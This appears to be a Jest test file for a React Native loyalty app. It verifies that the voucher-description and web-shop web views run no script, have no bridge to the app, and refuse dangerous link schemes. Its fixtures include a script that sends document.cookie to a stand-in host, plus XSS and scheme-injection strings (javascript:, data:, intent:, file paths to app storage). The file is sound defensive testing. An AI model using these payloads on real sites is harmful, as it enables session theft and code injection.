// The two web views hold content the app does not control: a voucher description from the backend and the
// web shop. Their props and the shop's address decider are the controls.
import { act, render, waitFor } from '@testing-library/react-native';

import { initialUserState } from '../store/reducers/user';
import { Routes } from '../app/routes';
import { settings } from '../config/settings';
import { API } from '../api/api';
import { stubBackend, type StubBackend } from '../backend/testBackend';
import { openUrlAsync } from '../platform/openUrl';
import {
  AppWebView as WebAppWebView,
  isFromFrame,
  originOf,
  sandboxFor,
  StaticHtmlView as WebStaticHtmlView,
} from '../platform/webView.web';
import VelnoWebviewScreen, { decideShopLoad } from '../screens/guest/VelnoWebviewScreen';
import { decideDescriptionLoad, standInOrigins } from '../screens/loyalty/descriptionPage';
import VoucherDetailScreen from '../screens/loyalty/VoucherDetailScreen';
import { makeSession, makeUserInfo, makeVoucherCategory } from '../test/fixtures';
import { renderWithApp } from '../test/render';

// Reports a connection at all times, so the screens go on to show their web views.
jest.mock('../platform/network', () => ({ isInternetReachableAsync: jest.fn(async () => true) }));
// Records the addresses handed to the system without opening them.
jest.mock('../platform/openUrl', () => ({ openUrlAsync: jest.fn(async () => undefined) }));
// Keeps the real module and overrides one answer.
jest.mock('../platform/push', () => ({
  ...jest.requireActual('../platform/push'),
  isPhysicalDevice: () => false,
}));
jest.mock('../platform/alerts', () => ({ showAlert: jest.fn(), AlertHost: () => null }));

/**
 * The session members overwrite the initial ones, so the screens start with a signed-in member.
 */
const signedIn = { user: { ...initialUserState, ...makeSession(), userInfo: makeUserInfo() } };
/**
 * Held outside the test so that the hook below can restore it even when an expectation fails
 * midway; it stays undefined until a test sets up a stub.
 */
let backend: StubBackend | undefined;

// The mock is shared by the whole file, and the shop rows that expect no hand-over would fail on
// calls left by an earlier row.
beforeEach(() => jest.mocked(openUrlAsync).mockClear());
afterEach(() => backend?.restore());

type Listener = (event: unknown) => void;

/** The browser's window events, for the web version of the views; yields the listeners they add. */
function browserWindow(): Record<string, Listener | undefined> {
  // Holds one listener for each event type, so a second of the same type replaces the first.
  const listeners: Record<string, Listener | undefined> = {};
  Object.assign(window, {
    addEventListener: (type: string, listener: Listener) => {
      listeners[type] = listener;
    },
    // After removal the entry is undefined, so a message sent later reaches nothing.
    removeEventListener: (type: string) => {
      listeners[type] = undefined;
    },
  });
  // The object is live: call this before rendering and read it afterwards, when the view has added
  // its listeners.
  return listeners;
}

// Takes the two functions off the shared window again, so that a later test does not find them
// there.
afterEach(() => {
  const target = window as unknown as Record<string, unknown>;
  delete target.addEventListener;
  delete target.removeEventListener;
});

describe('voucher description view', () => {
  // Tries three ways to run script: a script element, an event handler on an image that fails to
  // load, and a javascript: link.
  const hostile =
    '<script>fetch("https://evil.example/?t="+document.cookie)</script><img src=x onerror="alert(1)">' +
    '<a href="javascript:alert(2)">Xem</a>';

  it('runs no script, has no bridge to the app and no debugging, whatever the description holds', async () => {
    const category = makeVoucherCategory({ voucherCategorySfId: 'c1' });
    // The hostile text arrives in the backend's reply, while the route carries the category
    // without it. The stub's key ends in the id `c1`, so it answers for this category.
    backend = stubBackend({
      [`GET ${API.getVoucherCategoryById}c1`]: {
        status: 200,
        body: { data: [{ ...category, description: hostile }] },
      },
    });
    const { screen } = renderWithApp(<VoucherDetailScreen />, {
      route: { name: Routes.VoucherDetail, params: { vourcherData: category } },
      state: signedIn,
    });
    await waitFor(() => expect(screen.getByTestId('webview')).toBeOnTheScreen());
    const { props } = screen.getByTestId('webview');

    // Must be set explicitly, because the library runs scripts by default.
    expect(props.javaScriptEnabled).toBe(false);
    // The first would let the page post messages to the app; the other two would run the app's
    // script inside the page.
    for (const bridge of ['onMessage', 'injectedJavaScript', 'injectedJavaScriptBeforeContentLoaded']) {
      expect(props[bridge]).toBeUndefined();
    }
    // Either false or unset passes, unlike the file settings below, which must be exactly false.
    expect(props.webviewDebuggingEnabled).not.toBe(true);
    // No second window opens beside the view, and the page reads no file of the phone.
    expect(props.setSupportMultipleWindows).toBe(false);
    expect(props.allowFileAccess).toBe(false);
    expect(props.allowFileAccessFromFileURLs).toBe(false);
    expect(props.allowUniversalAccessFromFileURLs).toBe(false);
    // Every address reaches the decider: the library would hand the ones outside its list to the system.
    expect(props.originWhitelist).toEqual(['*']);
    // Calls the prop as the library would before a load, so this tests the decider the screen
    // really passes and not just the exported function.
    const decide = (url: string) => props.onShouldStartLoadWithRequest({ url, isTopFrame: true });
    expect(decide('https://shop.example.vn/chinh-sach')).toBe(true);
    expect(decide('intent://scan/#Intent;scheme=zxing;end')).toBe(false);
  });

  describe.each(['android', 'other'] as const)('on %s, the link decider', (platform) => {
    const font =
      platform === 'android'
        ? 'file:///android_asset/fonts/SVN-Futura-Regular.otf'
        : 'file:///android_asset/Futura-Light.ttf';
    it.each([
      ['a web link', 'https://shop.example.vn/chinh-sach-bao-mat-thong-tin.html', true],
      ['a web link of any origin', 'https://other.example/path?q=1', true],
      // Plain HTTP would let anyone on the way rewrite the page the member reads.
      ['a plain-HTTP link', 'http://shop.example.vn/chinh-sach-bao-mat-thong-tin.html', false],
      ['a plain-HTTP link in capitals', 'HTTP://SHOP.EXAMPLE.VN/', false],
      ['a plain-HTTP link behind a tab', '\thttp://shop.example.vn/', false],
      ['a plain-HTTP link to another port of the stand-in', 'http://127.0.0.1:9999/x', false],
      // Development only: the stand-in serves the descriptions, and its shop, over plain HTTP.
      ['a plain-HTTP link of the stand-in shop', 'http://127.0.0.1:8081/maplist', true],
      ['a plain-HTTP link of the stand-in backend', 'http://127.0.0.1:8080/avatars/x.png', true],
      ['a web link with no host', 'https://', false],
      ['the page itself', 'file:///android_asset/', true],
      ['the empty page of a frame', 'about:blank', true],
      ['the font file the page names', font, true],
      ['another asset', 'file:///android_asset/index.android.bundle', false],
      [
        'a file of the app',
        'file:///data/data/vn.velno.loyalty/shared_prefs/RCTAsyncLocalStorage.xml',
        false,
      ],
      ['a file on the card', 'file:///sdcard/Download/x.html', false],
      ['an intent', 'intent://scan/#Intent;scheme=zxing;end', false],
      ['another app', 'market://details?id=evil', false],
      ['javascript', 'javascript:alert(1)', false],
      ['a data page', 'data:text/html,<script>alert(1)</script>', false],
      ['a phone link', 'tel:19001234', false],
      ['a content provider', 'content://com.android.contacts/contacts', false],
    ])('%s: %s opens %s', (_case, url, opens) => {
      expect(decideDescriptionLoad(url, platform)).toBe(opens);
    });

    it('in a release build (no plain-HTTP stand-in) opens no plain-HTTP link at all', () => {
      expect(standInOrigins(['https://loyalty.example.vn', 'https://shop.example.vn'])).toEqual([]);
      expect(decideDescriptionLoad('http://127.0.0.1:8081/maplist', platform, [])).toBe(false);
      expect(decideDescriptionLoad('https://shop.example.vn/x', platform, [])).toBe(true);
    });
  });

  it('in the browser, is a sandboxed frame without scripts or the app origin', () => {
    // The single permission leaves out allow-scripts and allow-same-origin, so the browser runs no
    // script in the frame and gives it an opaque origin.
    expect(sandboxFor({ html: hostile }, false)).toBe('allow-popups');
    // Put in place before rendering, so that the web view finds the window functions it may call.
    browserWindow();
    const { UNSAFE_root } = render(
      <WebStaticHtmlView html={hostile} onShouldStartLoadWithRequest={() => true} />,
    );
    // The cast is needed because iframe is a browser element and not a React Native component
    // type.
    const frame = UNSAFE_root.findByType('iframe' as never);
    expect(frame.props.sandbox).toBe('allow-popups');
    // The description reaches the frame unaltered, so the protection rests on the sandbox and not
    // on filtering the text.
    expect(frame.props.srcDoc).toContain(hostile);
  });
});

describe('web shop view', () => {
  // There are three outcomes: load in the view, refuse and hand to the system, or refuse outright.
  // The upper-case row must load because scheme and host ignore case. The leading space before
  // `javascript:` must not hide the scheme, and an address without a scheme, or an empty one, is
  // refused outright.
  it.each([
    [`${settings.webShopBaseUrl}/checkout/cart/`, true, false],
    [`${settings.webShopBaseUrl.toUpperCase()}/`, true, false],
    // Another site would fill the view without an address bar: the system browser shows it instead.
    ['https://shop.example.vn/cart', false, true],
    ['https://evil.example/dang-nhap', false, true],
    ['tel:19001234', false, true],
    ['mailto:care@example.com', false, true],
    ['javascript:alert(document.cookie)', false, false],
    [' javascript:alert(1)', false, false],
    ['intent://scan/#Intent;scheme=zxing;end', false, false],
    ['file:///data/data/vn.velno.loyalty/shared_prefs/x.xml', false, false],
    ['data:text/html,<script>alert(1)</script>', false, false],
    ['sms:19001234', false, false],
    ['market://details?id=evil', false, false],
    ['//evil.example/path', false, false],
    ['', false, false],
  ])('%j: loads %s, handed to the system %s', (url, loads, handed) => {
    // Handing over is a side effect of this call: for `tel:19001234` it returns false and passes
    // the same text to openUrlAsync.
    expect(decideShopLoad({ url })).toBe(loads);
    if (handed) expect(openUrlAsync).toHaveBeenCalledWith(url);
    else expect(openUrlAsync).not.toHaveBeenCalled();
  });

  it('every address the shop opens goes through that decider, with no bridge or debugging', async () => {
    const { screen } = renderWithApp(<VelnoWebviewScreen />, { route: Routes.VelnoWebview, state: signedIn });
    await waitFor(() => expect(screen.getByTestId('webview')).toBeOnTheScreen());
    const { props } = screen.getByTestId('webview');
    expect(props.originWhitelist).toEqual(['*']);
    // One refused and one accepted address are enough here to show that the screen has wired in a
    // decider; the table above covers the rules.
    expect(props.onShouldStartLoadWithRequest({ url: 'intent://x#Intent;end', isTopFrame: true })).toBe(
      false,
    );
    expect(props.onShouldStartLoadWithRequest({ url: `${settings.webShopBaseUrl}/`, isTopFrame: true })).toBe(
      true,
    );
    expect(props.onMessage).toBeUndefined();
    expect(props.injectedJavaScript).toBeUndefined();
    expect(props.webviewDebuggingEnabled).not.toBe(true);
    expect(props.setSupportMultipleWindows).toBe(false);
    expect(props.allowFileAccess).toBe(false);
    // The view starts from a web address, not from a file or inline HTML; both schemes pass
    // because this test does not depend on which one the settings use.
    expect(String(props.source.uri)).toMatch(/^https?:\/\//);
  });

  describe('in the browser, a message counts only from the shop frame at the shop origin', () => {
    // Windows are compared by identity, so two plain objects are enough to tell the frame from
    // another sender.
    const frameWindow = { name: 'shop frame' };
    const otherWindow = { name: 'another frame' };
    const login = { type: 'velno-shop-url', url: 'http://127.0.0.1:8081/customer/account/login' };

    // The refused rows each change either the sender or the origin, so both checks are needed to
    // pass. Port 8080 differs from 8081 although the host is the same, and an opaque origin is
    // reported as the text 'null'.
    it.each([
      ['the frame, at the shop origin', frameWindow, 'http://127.0.0.1:8081', true],
      ['another window, at the shop origin', otherWindow, 'http://127.0.0.1:8081', false],
      ['no window', null, 'http://127.0.0.1:8081', false],
      ['the frame, navigated to another site', frameWindow, 'https://evil.example', false],
      ['the frame, at the shop host on another port', frameWindow, 'http://127.0.0.1:8080', false],
      ['the frame, as an opaque origin', frameWindow, 'null', false],
    ])('%s', (_case, source, origin, counts) => {
      const listeners = browserWindow();
      const onNavigationStateChange = jest.fn();
      // The test renderer has no real elements, so createNodeMock supplies the frame's
      // contentWindow, which the view compares with the sender.
      render(
        <WebAppWebView
          source={{ uri: 'http://127.0.0.1:8081/autologin?x' }}
          onNavigationStateChange={onNavigationStateChange}
        />,
        { createNodeMock: () => ({ contentWindow: frameWindow }) },
      );
      // Drops calls made while mounting, so that only the message is counted.
      onNavigationStateChange.mockClear();
      // If the view added no listener, the refused rows would still pass, but the accepted row
      // would fail for want of a call.
      act(() => listeners.message?.({ data: login, source, origin }));
      // Checks the exact calls: an accepted message gives one call holding just the address,
      // without the message's type.
      expect(onNavigationStateChange.mock.calls).toEqual(counts ? [[{ url: login.url }]] : []);
      // Puts the same sender and origin to the function directly, so the view and the function
      // must agree on each row.
      expect(isFromFrame({ source, origin }, frameWindow, originOf('http://127.0.0.1:8081/'))).toBe(counts);
    });

    // The URL standard gives about:blank the origin text 'null'. originOf has to return a real
    // null instead, or a message from an opaque origin would match a frame that has no address.
    it('and never when the frame shows no address of its own', () => {
      expect(originOf(undefined)).toBeNull();
      expect(originOf('about:blank')).toBeNull();
      // The sender is the right frame, so the refusal comes from the missing origin alone.
      expect(isFromFrame({ source: frameWindow, origin: 'null' }, frameWindow, null)).toBe(false);
    });
  });
});
